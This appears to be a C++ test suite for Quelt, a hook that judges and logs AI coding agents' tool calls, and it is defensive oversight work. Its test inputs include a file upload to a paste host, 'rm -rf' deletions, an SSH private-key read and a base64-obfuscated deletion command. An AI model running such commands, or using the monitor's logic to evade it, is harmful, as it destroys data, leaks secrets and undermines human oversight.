    write.reset();
    // Only an alert: the call is recorded as allowed and answered allow.
    HookCall alerted = bare;
    alerted.command = "plan the day";
    // The row is written and the notice shown, but the reply equals an empty Outcome: no reason
    // and no row id.
    EXPECT_EQ(run(alerted), Outcome{});
    ASSERT_EQ(alert_capture::caught().size(), 1u);
    EXPECT_EQ(count("SELECT COUNT(*) FROM actions WHERE decision='allow'"), 1);
}

TEST_F(Pipeline, ASpawnWithoutActionsMeetsTheSpawnLimits) {
    cfg.subagents.effect = "block";
    // The limit is on the type of helper, and the payload's subagent_type matches it. The spawn
    // has no actions, so the limit has to be checked outside the judge.
    cfg.subagents.denied_types = {"explorer"};
    const HookCall spawn = claude({{"hook_event_name", "PreToolUse"}, {"tool_name", "Task"}, {"tool_use_id", "t"},
                                   {"tool_input", {{"prompt", "look"}, {"subagent_type", "explorer"}}}});
    ASSERT_TRUE(spawn.actions.empty());
    const Outcome outcome = run(spawn);
    EXPECT_EQ(outcome.decision, "deny");
    EXPECT_TRUE(outcome.reason.starts_with("Quelt blocked this subagent: ")) << outcome.reason;
    // A refused spawn must not be remembered, since no helper was started. The same call under
    // "alert" goes ahead and leaves one row.
    EXPECT_EQ(count("SELECT COUNT(*) FROM spawns"), 0);
    write.reset();
    cfg.subagents.effect = "alert";
    EXPECT_EQ(run(spawn).decision, "allow");
    EXPECT_EQ(count("SELECT COUNT(*) FROM spawns"), 1);
}

// ---- The local pieces ---------------------------------------------------------------------------

TEST_F(Pipeline, TheSessionIsRecordedOnceAndThePromptReadersSeeTheRootsPrompts) {
    EXPECT_EQ(prompt("first task"), Outcome{});
    write.reset();
    HookCall helper = bash("ls");
    helper.subagent = "h1";
    open();
    hook::Held held;
    // The state is built directly here, without process, to reach its small functions. It takes
    // `write`, so open() has to come first.
    hook::CallState state(helper, cfg, *write, 0, held);
    state.log_session();
    const std::int64_t sessions = count("SELECT COUNT(*) FROM sessions");
    store->db.execute("DELETE FROM sessions WHERE session_key='" + state.aid() + "'");
    state.log_session();
    // The row is deleted between the two calls. Had the second log_session written anything, the
    // count would be back at `sessions`, so one less shows that the session is recorded once per
    // state.
    EXPECT_EQ(count("SELECT COUNT(*) FROM sessions"), sessions - 1);

    store->add_prompt(state.aid(), "helper prompt", "h");
    // The helper's own prompt comes first and the root session's after it, so a helper that was
    // given no task words can still be judged by the person's.
    EXPECT_EQ(state.prompts(), (std::vector<std::string>{"helper prompt", "first task"}));
    // The reader is a function that yields the same list when called, for code that may turn out
    // not to need the prompts.
    EXPECT_EQ(state.prompt_reader()(), state.prompts());
    // An empty resource and a missing one both pass through unchanged and stay distinct from each
    // other.
    EXPECT_EQ(state.up_resource(std::string()), std::string());
    EXPECT_EQ(state.up_resource(std::nullopt), std::nullopt);
}

TEST_F(Pipeline, TheModelRequestTextsTakeTheLastThreePromptsAndTheUnclearAsks) {
    open();
    EXPECT_EQ(hook::model_task_text(*store, aid()), "(no task given)");
    // Five prompts are added and three are expected: the oldest two are dropped, and the rest keep
    // their order from old to new with a line of dashes between them.
    for (const std::string text : {"one", "two", "three", "four", "five"}) store->add_prompt(aid(), text, "h");
    EXPECT_EQ(hook::model_task_text(*store, aid()), "three\n---\nfour\n---\nfive");

    HookCall call = bash("cp a b");
    namespace judge = quelt_local::judge;
    // A judgement is listed only when its verdict is unclear and its decision is ask. The second
    // fails on the decision, the third on the verdict, so /a and /b remain, in their order.
    const std::vector<judge::Judgement> judgements = {
        judge::Judgement(Action("file", "file://h/a", "read"), {}, std::string(judge::UNCLEAR), "", "ask"),
        judge::Judgement(Action("file", "file://h/x", "read"), {}, std::string(judge::UNCLEAR), "", "allow"),
        judge::Judgement(Action("file", "file://h/y", "read"), {}, std::string(judge::OUT), "", "ask"),
        judge::Judgement(Action("file", "file://h/b", "write"), {}, std::string(judge::UNCLEAR), "", "ask"),
    };
    EXPECT_EQ(hook::model_action_text(call, judgements), "tool: Bash\ncommand: cp a b\nresources: file://h/a, file://h/b");
    // With nothing to list the label stays and the list behind it is empty, so the text keeps its
    // three lines.
    EXPECT_EQ(hook::model_action_text(call, {}), "tool: Bash\ncommand: cp a b\nresources: ");
}

}  // namespace

// ---- Judged tool calls: judging, the records and the reply --------------------------------------

namespace {
namespace judged_call {

const Json GIT_PUSH_ASK = Json::array({{{"id", "r-5e6f7a8b"}, {"name", "pushes"}, {"effect", "ask"},
                                        {"kind", "commands"}, {"targets", {"git push"}}}});

// Adds to the pipeline fixture what judged calls need: calls that meet the push rule, and readers
// for the rows and queued messages that a call leaves behind.
class JudgedCall : public Pipeline {
protected:
    HookCall codex(Json payload) { return read_by(quelt_local::adapters::codex_adapter(), std::move(payload)); }
    // The before and after events share the id by default. That is what lets the after-event find
    // the ask which held the same call.
    HookCall push(std::string event = "PreToolUse", std::string id = "tu1") {
        return claude({{"hook_event_name", std::move(event)}, {"tool_name", "Bash"},
                       {"tool_input", {{"command", "git push"}}}, {"tool_use_id", std::move(id)}});
    }
    std::vector<quelt_local::sqlite::Row> rows() { return store->read_all("SELECT * FROM actions ORDER BY id"); }
    Json detail(const quelt_local::sqlite::Row& row) { return support::parse_json(*row.text("detail_json")); }
    // The bodies come back oldest first. `kind` is pasted into the SQL unquoted, so it has to be a
    // plain word, as it is in these tests.
    std::vector<Json> queued(const std::string& kind) {
        std::vector<Json> bodies;
        for (const auto& row : store->read_all("SELECT body FROM outbox WHERE kind='" + kind + "' ORDER BY id"))
            bodies.push_back(support::parse_json(row.at("body").as_text()));
        return bodies;
    }
};

TEST_F(JudgedCall, AnAllowedCallKeepsTheJudgesReasonAndLeavesItsRowAndEvent) {
    const Outcome outcome = run(bash("ls"));
    EXPECT_EQ(outcome.decision, "allow");
    EXPECT_FALSE(outcome.strict_ask);
    ASSERT_TRUE(outcome.action_id);
    // An allowed call shows the judge's bare reason, without product name or pointer, even though
    // the outcome does carry the row's id. The stored reason is therefore equal to the shown one.
    EXPECT_EQ(outcome.reason.find("Quelt"), std::string::npos) << outcome.reason;
    EXPECT_EQ(outcome.reason.find("quelt why"), std::string::npos) << outcome.reason;
    const auto stored = rows();
    ASSERT_EQ(stored.size(), 1u);
    EXPECT_EQ(stored[0].integer("id"), outcome.action_id);
    EXPECT_EQ(stored[0].text("judged_by"), "rules");
    EXPECT_EQ(stored[0].text("summary"), "ls");
    EXPECT_EQ(stored[0].text("reason"), outcome.reason);
    EXPECT_EQ(stored[0].text("request_id"), "toolu_1");
    const Json kept = detail(stored[0]);
    EXPECT_EQ(kept["phase"], "pre");
    EXPECT_FALSE(kept.contains("user_rules"));
    const std::vector<Json> events = queued("event");
    ASSERT_EQ(events.size(), 1u);
    const std::string resource = *stored[0].text("resource");
    const std::string verb = *stored[0].text("verb");
    // The event id is made from the session, the request, the phase, the resource and the verb.
    // Rebuilding it from the stored row shows that row and event describe the same action.
    EXPECT_EQ(events[0]["event_id"], quelt_local::events::event_id({aid(), "toolu_1", "pre", resource, verb}));
    EXPECT_EQ(events[0].contains("_m"), true);
    // The row keeps the event without the queue's own mark.
    EXPECT_FALSE(support::parse_json(*stored[0].text("event_json")).contains("_m"));
}

TEST_F(JudgedCall, AUserAskIsHeldThenAnsweredByTheCallsAfterEvent) {
    rules(GIT_PUSH_ASK);
    const Outcome asked = run(push());
    EXPECT_EQ(asked.decision, "ask");
    EXPECT_TRUE(asked.strict_ask);
    EXPECT_TRUE(asked.reason.starts_with("Quelt: your rule \"pushes\" (r-5e6f7a8b)")) << asked.reason;
    ASSERT_TRUE(asked.action_id);
    // The pointer closes the reason and names the row that holds the ask, which is the same row
    // the answer will be written into.
    EXPECT_TRUE(asked.reason.ends_with(hook::why_pointer(*asked.action_id))) << asked.reason;
    EXPECT_EQ(count("SELECT COUNT(*) FROM pending_asks"), 1);
    EXPECT_EQ(*store->read("SELECT judged_by FROM actions")->text("judged_by"), "user-rule:r-5e6f7a8b");
    write.reset();

    // After the call ran: the held row and the after-event's own row carry the answer.
    EXPECT_EQ(run(push("PostToolUse")).decision, "allow");
    // The id tu1 matches, so the ask is settled as allowed: that the call ran at all is the
    // evidence that the person agreed.
    EXPECT_EQ(count("SELECT COUNT(*) FROM pending_asks"), 0);
    const auto stored = rows();
    ASSERT_EQ(stored.size(), 2u);
    const Json answer = {{"answer", "allowed"}, {"effect", "ask"}, {"rule", "pushes"}};
    EXPECT_EQ(detail(stored[0])["rule_outcome"], answer);
    EXPECT_EQ(detail(stored[1])["rule_outcome"], answer);
    EXPECT_EQ(stored[1].text("decision"), "allow");
    write.reset();

    // A second ask that nobody answered before the next prompt is denied then.
    EXPECT_EQ(run(push("PreToolUse", "tu2")).decision, "ask");
    write.reset();
    // The new prompt means the person went on without letting tu2 run. No after-event will come
    // for it, so it is settled as denied.
    EXPECT_EQ(prompt("carry on"), Outcome{});
    EXPECT_EQ(count("SELECT COUNT(*) FROM pending_asks"), 0);
    // Index 2 is the third row: the first two belong to tu1, before and after the call, and the
    // prompt adds no action row.
    EXPECT_EQ(detail(rows()[2])["rule_outcome"], (Json{{"answer", "denied"}, {"effect", "ask"}, {"rule", "pushes"}}));
}

TEST_F(JudgedCall, AnAskThatCannotBeHeldOrAnsweredIsRecordedAsADenial) {
    rules(GIT_PUSH_ASK);
    // Codex cannot hold a call: the answer stays a strict ask, the record a denial.
    const Outcome held = run(codex({{"hook_event_name", "PreToolUse"}, {"tool_name", "shell"},
                                    {"tool_input", "git push"}, {"tool_use_id", "c1"}}));
    // Reply and record differ on purpose here: the agent is told "ask", while the row and the
    // queued event say what that comes to for an agent that cannot hold a call.
    EXPECT_EQ(held.decision, "ask");
    EXPECT_TRUE(held.strict_ask);
    auto stored = rows();
    ASSERT_EQ(stored.size(), 1u);
    EXPECT_EQ(stored[0].text("decision"), "deny");
    EXPECT_EQ(detail(stored[0])["rule_outcome"], (Json{{"answer", "blocked"}, {"effect", "block"}, {"rule", "pushes"}}));
    EXPECT_EQ(queued("event").at(0)["result"], "denied");
    EXPECT_EQ(count("SELECT COUNT(*) FROM pending_asks"), 0);
    write.reset();

    // A scripted run: nobody is there to answer, so the ask is a denial with the note.
    HookCall scripted = push();
    scripted.prompt_origin = "scripted";
    const Outcome denied = run(scripted);
    EXPECT_EQ(denied.decision, "deny");
    EXPECT_TRUE(denied.reason.ends_with("(no one was there to answer; rerun after approving)." +
                                        hook::why_pointer(*denied.action_id)))
        << denied.reason;
    // Once the ask has become a denial the strict flag is dropped, so the adapter gets a plain
    // deny.
    EXPECT_FALSE(denied.strict_ask);
    stored = rows();
    ASSERT_EQ(stored.size(), 2u);
    EXPECT_EQ(stored[1].text("judged_by"), "user-rule:r-5e6f7a8b");
    // The effect stays "ask" with the answer "unanswered". The Codex row above has "block" and
    // "blocked", so the two reasons for a denial can be told apart in the log.
    EXPECT_EQ(detail(stored[1])["rule_outcome"],
              (Json{{"answer", "unanswered"}, {"effect", "ask"}, {"rule", "pushes"}}));
    EXPECT_EQ(count("SELECT COUNT(*) FROM pending_asks"), 0);
}

TEST_F(JudgedCall, EveryRowOfACallRecordsWhatTheAgentDidWithItsAsk) {
    // An upload of a project file: two actions, the upload asked about (egress in ask mode), the read allowed.
    cfg.set_mode("egress", "ask");
    cfg.set_mode("outside_repo_file", "ask");
    const std::string upload = "curl -d @report.json https://paste.example.net/in";
    // Cursor names its session and folder by other keys than Claude Code, so they are set here
    // before the common reading.
    const auto cursor = [this](Json payload) {
        payload["conversation_id"] = "S1";
        payload["workspace_roots"] = Json::array({project()});
        return read_by(quelt_local::adapters::cursor_adapter(), std::move(payload));
    };
    struct Case {
        // The name also decides how many rows are expected below: one if it contains "read",
        // otherwise two. A new case has to be named with that in mind.
        std::string name;
        // A function and not a finished call, so that the event is read when its turn comes, after
        // the fallback has been set.
        std::function<HookCall()> call;
        std::string fallback;
        std::string decision;  // recorded on every row of the call
        std::string answer;    // likewise; empty: none
    };
    // The fallback matters only where the agent cannot put the question to a person. Claude Code
    // and Cursor's shell event ask despite "allow", while Codex and Cursor's file read follow it.
    const std::vector<Case> cases{
        {"Claude Code asks the person", [&] { return bash(upload); }, "allow", "ask", ""},
        {"Cursor asks the person before a command",
         [&] { return cursor({{"hook_event_name", "beforeShellExecution"}, {"command", upload}}); }, "allow", "ask", ""},
        {"Codex runs it under the allowing fallback",
         [&] { return codex({{"hook_event_name", "PreToolUse"}, {"tool_name", "Bash"},
                             {"tool_input", {{"command", upload}}}, {"tool_use_id", "c1"}}); },
         "allow", "allow", "let_run"},
        {"Codex refuses it under the denying fallback",
         [&] { return codex({{"hook_event_name", "PreToolUse"}, {"tool_name", "Bash"},
                             {"tool_input", {{"command", upload}}}, {"tool_use_id", "c2"}}); },
         "deny", "deny", "refused"},
        {"Cursor runs a read under the allowing fallback",
         [&] { return cursor({{"hook_event_name", "beforeReadFile"}, {"file_path", "/srv/shared/plan.txt"}}); },
         "allow", "allow", "let_run"},
        {"no one answers a scripted run",
         [&] {
             HookCall call = bash(upload);
             // The fallback for this case is "allow", but a scripted run does not take it: the
             // upload is denied and recorded as unanswered.
             call.prompt_origin = "scripted";
             return call;
         },
         "allow", "deny", "unanswered"},
    };
    open();
    for (const Case& item : cases) {
        cfg.ask_fallback = item.fallback;
        // The rows pile up over the cases, so the count from before the call marks where this
        // case's rows begin.
        const std::size_t before = rows().size();
        run(item.call());
        write.reset();
        const auto stored = rows();
        // The upload's call has two rows, a read one.
        ASSERT_EQ(stored.size() - before, item.name.find("read") == std::string::npos ? 2u : 1u) << item.name;
        // The read on its own was allowed, yet its row must show the decision and answer of the
        // whole call, because the agent runs or drops the call as one.
        for (std::size_t index = before; index < stored.size(); ++index) {
            EXPECT_EQ(stored[index].text("decision"), item.decision) << item.name << ", row " << index;
            const Json kept = detail(stored[index]);
            if (item.answer.empty()) {
                // When the person is asked the answer is still open, so the key must be absent and
                // not an empty string.
                EXPECT_FALSE(kept.contains("answer")) << item.name;
            } else {
                EXPECT_EQ(kept.value("answer", ""), item.answer) << item.name;
            }
        }
    }
}

TEST_F(JudgedCall, AnAlertRuleIsRecordedOnceAndShownOnce) {
    rules(Json::array({{{"id", "r-6f7a8b9c"}, {"name", "tell me"}, {"effect", "alert"}, {"kind", "commands"},
                        {"targets", {"git push"}}}}));
    EXPECT_EQ(run(push()).decision, "allow");
    EXPECT_EQ(detail(rows()[0])["rule_outcome"],
              (Json{{"answer", "notified"}, {"effect", "alert"}, {"rule", "tell me"}}));
    // The rule matched in a call that is also judged and recorded, and still one notice is shown,
    // with one rule_outcome to go with it.
    ASSERT_EQ(alert_capture::caught().size(), 1u);
    EXPECT_TRUE(alert_capture::caught()[0].first.starts_with("Quelt: Alert")) << alert_capture::caught()[0].first;
}

TEST_F(JudgedCall, AScriptedRunLetThroughARiskyActionOutsideItsTaskQueuesOneAlert) {
    // The path lies outside the project, and no prompt gave a task that would cover the deletion.
    // Observe mode lets it run, so the queued alert is what tells anyone about it.
    HookCall call = bash("rm -rf /srv/elsewhere");
    call.prompt_origin = "scripted";
    EXPECT_EQ(run(call).decision, "allow");  // observe mode
    std::vector<Json> alerts = queued("alert");
    ASSERT_EQ(alerts.size(), 1u);
    EXPECT_EQ(alerts[0]["kind"], "scripted_risky_action");
    EXPECT_EQ(alerts[0]["detail"]["command"], "rm -rf /srv/elsewhere");
    write.reset();
    // The same action with a person at the keyboard raises none.
    EXPECT_EQ(run(bash("rm -rf /srv/elsewhere")).decision, "allow");
    // Still 1: this is the alert of the scripted run, and the second call added none.
    EXPECT_EQ(queued("alert").size(), 1u);
}

TEST_F(JudgedCall, ALockedLogChangesNeitherTheDecisionNorTheWordsButDropsThePointer) {
    cfg.set_mode("destructive", "block");
    // The first run has a free log and supplies the full wording and the row id with which the
    // locked run is compared.
    const Outcome first = run(bash("rm -rf /srv/elsewhere"));
    ASSERT_EQ(first.decision, "ask");  // no task known: unclear
    ASSERT_TRUE(first.action_id);
    write.reset();
    open();
    quelt_local::store::Store other(file(), 0.02);
    other.db.execute("BEGIN EXCLUSIVE");
    // process needs a call it can change, which a plain temporary is not. The object behind the
    // pointer is, and it lives until the end of this statement.
    const Outcome locked = hook::process(*std::make_unique<HookCall>(bash("rm -rf /srv/elsewhere")), cfg, *store, 0);
    other.db.execute("ROLLBACK");
    EXPECT_EQ(locked.decision, "ask");
    EXPECT_FALSE(locked.action_id);
    // Adding the first row's pointer to the locked reason gives the first reason exactly, so the
    // missing pointer is the only difference in the words.
    EXPECT_EQ(locked.reason + hook::why_pointer(*first.action_id), first.reason);
    EXPECT_EQ(count("SELECT COUNT(*) FROM actions"), 1);
}

TEST_F(JudgedCall, TheModelsOpinionSettlesEveryUnclearAskAtOnce) {
    cfg.llm.api_key = "k";
    open();
    HookCall call = bash("ls");
    hook::Held held;
    hook::CallState state(call, cfg, *write, 0, held);
    // The judgements made here differ in their mode alone. That makes the mode the one thing that
    // can lead to different decisions after the same opinion.
    const auto unclear = [](std::string mode) {
        quelt_local::judge::Judgement judgement(Action("file", "file://h/a", "read"), {"egress"},
                                                 std::string(quelt_local::judge::UNCLEAR), "unclear", "ask",
                                                 std::move(mode), "egress");
        return judgement;
    };
    // The third judgement is in scope and not in doubt. It has to come through with judged_by
    // still "rules", untouched by the opinion.
    std::vector<quelt_local::judge::Judgement> judgements = {unclear("ask"), unclear("block"),
                                                              quelt_local::judge::Judgement(Action(), {}, "in_scope", "ok")};
    int asked = 0;
    std::string action_text;
    // Stands in for the model: it counts the requests, keeps the text it was sent and answers
    // "out_of_scope" with a reason.
    const hook::ModelAsker model = [&](std::string_view, std::string_view, double timeout_s, std::string_view,
                                       std::string_view action) {
        ++asked;
        EXPECT_EQ(timeout_s, 1.5);
        action_text = std::string(action);
        return std::optional<quelt_local::judge::ModelVerdict>({"out_of_scope", "unrelated"});
    };
    hook::model_opinion(state, judgements, model);
    EXPECT_EQ(asked, 1);
    // The resource appears twice because both unclear judgements are about the same file: the list
    // has one entry for each judgement and is not reduced to distinct names.
    EXPECT_EQ(action_text, "tool: Bash\ncommand: ls\nresources: file://h/a, file://h/a");
    // The one answer is applied to both, but each keeps its own mode: out of scope stays an ask in
    // ask mode and becomes a denial in block mode.
    EXPECT_EQ(judgements[0].decision, "ask");
    EXPECT_EQ(judgements[1].decision, "deny");
    for (int index : {0, 1}) {
        EXPECT_EQ(judgements[index].reason, "model: unrelated");
        EXPECT_EQ(judgements[index].judged_by, "llm");
        EXPECT_EQ(judgements[index].verdict, "out_of_scope");
    }
    EXPECT_EQ(judgements[2].judged_by, "rules");
    // No unclear ask: no request.
    hook::model_opinion(state, judgements, model);
    // The first opinion replaced the unclear verdicts, so the second pass finds none to ask about
    // and the counter stays at 1.
    EXPECT_EQ(asked, 1);
}

// The reply of a judged call from its deciding judgement and the rows written.
class JudgedReply : public JudgedCall {
protected:
    // Builds the reply from one ready-made judgement, without judging or recording anything. Row
    // 42 need not exist, because its number is only put into the reply.
    Outcome reply(quelt_local::judge::Judgement deciding, std::optional<std::int64_t> row = 42) {
        if (!write) open();
        HookCall call = bash("cat ~/.ssh/id_rsa");
        hook::Held held;
        hook::CallState state(call, cfg, *write, 0, held);
        hook::Judged judged;
        judged.judgements.push_back(std::move(deciding));
        // `final` is the index of the deciding judgement, here the only one in the list.
        judged.final = 0;
        return hook::judged_reply(state, judged, hook::RecordedIds{row, row});
    }
    // The reason is always the same three words, so whatever else stands in the reply was added by
    // judged_reply.
    static quelt_local::judge::Judgement decided(std::string decision, std::string judged_by, std::string mode = "block",
                                                 std::string category = "credential") {
        return quelt_local::judge::Judgement(Action("file", "file://h/k", "read"), {category}, "out_of_scope",
                                             "the reason", std::move(decision), std::move(mode), std::move(category),
                                             std::move(judged_by));
    }
};

TEST_F(JudgedReply, TheReasonNamesWhoDecidedAndPointsAtTheRow) {
    struct Case {
        quelt_local::judge::Judgement judgement;
        std::string reason;
        bool strict;
    };
    // The path depends on where the test keeps its data, so it is asked for and not written out.
    const std::string config_file = quelt_local::paths::config_file();
    // judged_by chooses the wording. In this table an ask is strict when it comes from a protected
    // path, a subagent limit or a user rule. Asks from the model or the sandbox are not, nor are
    // denials and allows.
    const std::vector<Case> cases = {
        {decided("deny", "rules"), "Quelt (credential, block mode): the reason. See `quelt why 42`.", false},
        {decided("ask", "llm", "ask", "egress"), "Quelt (egress, ask mode): the reason. See `quelt why 42`.", false},
        {decided("ask", "protected", "ask"),
         "Quelt (protected path): the reason. Ask the person to approve it, or to add the path to "
         "protected_exceptions. See `quelt why 42`.",
         true},
        {decided("deny", "protected"),
         "Quelt (protected path): the reason. Only the person who owns this computer can change that: `quelt "
         "protect rm <glob>`. See `quelt why 42`.",
         false},
        {decided("ask", "subagents"), "Quelt: the reason (your subagent limit says ask). See `quelt why 42`.", true},
        {decided("deny", "subagents"),
         "Quelt blocked this subagent: the reason. The person who owns this computer set that limit in " +
             config_file + " (subagents); only they can change it. See `quelt why 42`.",
         false},
        {decided("ask", "user-rule:r-1"), "Quelt: the reason. See `quelt why 42`.", true},
        {decided("deny", "oversize"), "Quelt: the reason. See `quelt why 42`.", false},
        {decided("ask", "sandbox"), "Quelt: the reason. See `quelt why 42`.", false},
        {decided("allow", "rules"), "the reason", false},
    };
    for (const Case& entry : cases) {
        const Outcome outcome = reply(entry.judgement);
        EXPECT_EQ(outcome.decision, entry.judgement.decision);
        EXPECT_EQ(outcome.reason, entry.reason) << entry.judgement.judged_by;
        EXPECT_EQ(outcome.strict_ask, entry.strict) << entry.judgement.judged_by;
        // The id is returned for the allowed call as well, although its reason has no pointer.
        EXPECT_EQ(outcome.action_id, 42);
        EXPECT_FALSE(outcome.failsafe);
    }
}

TEST_F(JudgedReply, NoRowOrABrokenLogLeavesThePointerOut) {
    // This case has to run before the log is broken below, so that the missing row is the only
    // cause of the missing pointer.
    EXPECT_EQ(reply(decided("ask", "user-rule:r-1"), std::nullopt).reason, "Quelt: the reason.");
    open();
    // The same table made twice: the proxied write fails and marks the log broken.
    write->store().db.execute("CREATE TABLE broken(x)");
    (*write)([](quelt_local::store::Store& store) { store.db.execute("CREATE TABLE broken(x)"); });
    ASSERT_FALSE(write->ok());
    // A row id of 42 is passed, yet it is dropped: after a failed write the log may not hold that
    // row. The decision and the strict flag do not depend on the log and stay.
    const Outcome outcome = reply(decided("ask", "user-rule:r-1"));
    EXPECT_EQ(outcome.reason, "Quelt: the reason.");
    EXPECT_FALSE(outcome.action_id);
    EXPECT_TRUE(outcome.strict_ask);
}

TEST_F(JudgedReply, ACallThatRanIsAllowedAndNamesItsFirstRow) {
    open();
    HookCall call = bash("ls", "PostToolUse");
    hook::Held held;
    hook::CallState state(call, cfg, *write, 0, held);
    hook::Judged judged;
    // The judgement says deny, but the event comes after the call ran. There is nothing left to
    // refuse, so the reply is an allow without the judge's reason.
    judged.judgements.push_back(decided("deny", "rules"));
    Outcome expected;
    expected.action_id = 7;
    // The two ids differ here, unlike in reply(), so the expected 7 shows which of them the answer
    // names.
    EXPECT_EQ(hook::judged_reply(state, judged, hook::RecordedIds{7, 8}), expected);
}

}  // namespace judged_call
}  // namespace

namespace {
namespace judged_call {

TEST_F(JudgedCall, ACommandTheReaderCannotSeeThroughIsRaisedInBlockMode) {
    cfg.set_mode("destructive", "block");  // a shell call may destroy: its unread commands take that mode
    // What would run is known in the first command only once the pipe has produced it, and in the
    // second only from the value of a variable. Neither can be judged from its text.
    for (const std::string command : {"eval \"$(echo cm0gLXJmIH4= | base64 -d)\"", "bash -c \"$X\""}) {
        const Outcome outcome = run(bash(command));
        // An unclear deletion without a known task gets an ask in this same mode. A command that
        // cannot be read at all goes further and is denied.
        EXPECT_EQ(outcome.decision, "deny") << command;
        // The reason names the product itself: it is not prefixed "Quelt: " again.
        EXPECT_TRUE(outcome.reason.starts_with("Quelt could not read what the command does: ")) << outcome.reason;
        write.reset();
    }
    EXPECT_EQ(count("SELECT COUNT(*) FROM actions WHERE judged_by='unresolved'"), 2);
}

}  // namespace judged_call
}  // namespace

namespace {
namespace judged_call {

TEST_F(JudgedCall, ASpawnWithActionsIsJudgedAndMeetsTheLimitsInOneHeldBatch) {
    cfg.subagents.denied_types = {"explorer"};
    const auto spawn = [this] {
        HookCall call = claude({{"hook_event_name", "PreToolUse"}, {"tool_name", "Task"}, {"tool_use_id", "t"},
                                {"tool_input", {{"prompt", "look"}, {"subagent_type", "explorer"}}}});
        // The action is added by hand so that the spawn is judged. Without it the call would take
        // the path for calls without actions, which has its own limit check.
        call.actions.push_back(Action("file", "file://laptop" + project() + "/a.txt", "read"));
        return call;
    };
    // Alert: the judge decides; the trip gets a row of its own before the action's, and the spawn is remembered.
    cfg.subagents.effect = "alert";
    const Outcome allowed = run(spawn());
    EXPECT_EQ(allowed.decision, "allow");
    auto stored = rows();
    // One row for the limit that was tripped and one for the action. The reply has to name the
    // second, since that one records what was decided about the call.
    ASSERT_EQ(stored.size(), 2u);
    EXPECT_EQ(stored[0].text("judged_by"), "subagents");
    EXPECT_EQ(detail(stored[0])["effect"], "alert");
    EXPECT_EQ(allowed.action_id, stored[1].integer("id"));
    EXPECT_EQ(count("SELECT COUNT(*) FROM spawns"), 1);
    ASSERT_EQ(alert_capture::caught().size(), 1u);
    EXPECT_EQ(alert_capture::caught()[0].first, "Quelt: Alert (subagent limit)");
    write.reset();

    // Block: the limit decides the call on the action's own row; nothing more is remembered.
    cfg.subagents.effect = "block";
    const Outcome denied = run(spawn());
    EXPECT_EQ(denied.decision, "deny");
    EXPECT_TRUE(denied.reason.starts_with("Quelt blocked this subagent: subagent type \"explorer\"")) << denied.reason;
    stored = rows();
    // The blocked spawn adds one row, not two: the limit is the decision itself here, so it is
    // written on the action's row.
    ASSERT_EQ(stored.size(), 3u);
    EXPECT_EQ(stored[2].text("judged_by"), "subagents");
    // Still the one spawn from the alert round. The refused one started no helper and is not
    // remembered.
    EXPECT_EQ(count("SELECT COUNT(*) FROM spawns"), 1);
}

}  // namespace judged_call
}  // namespace
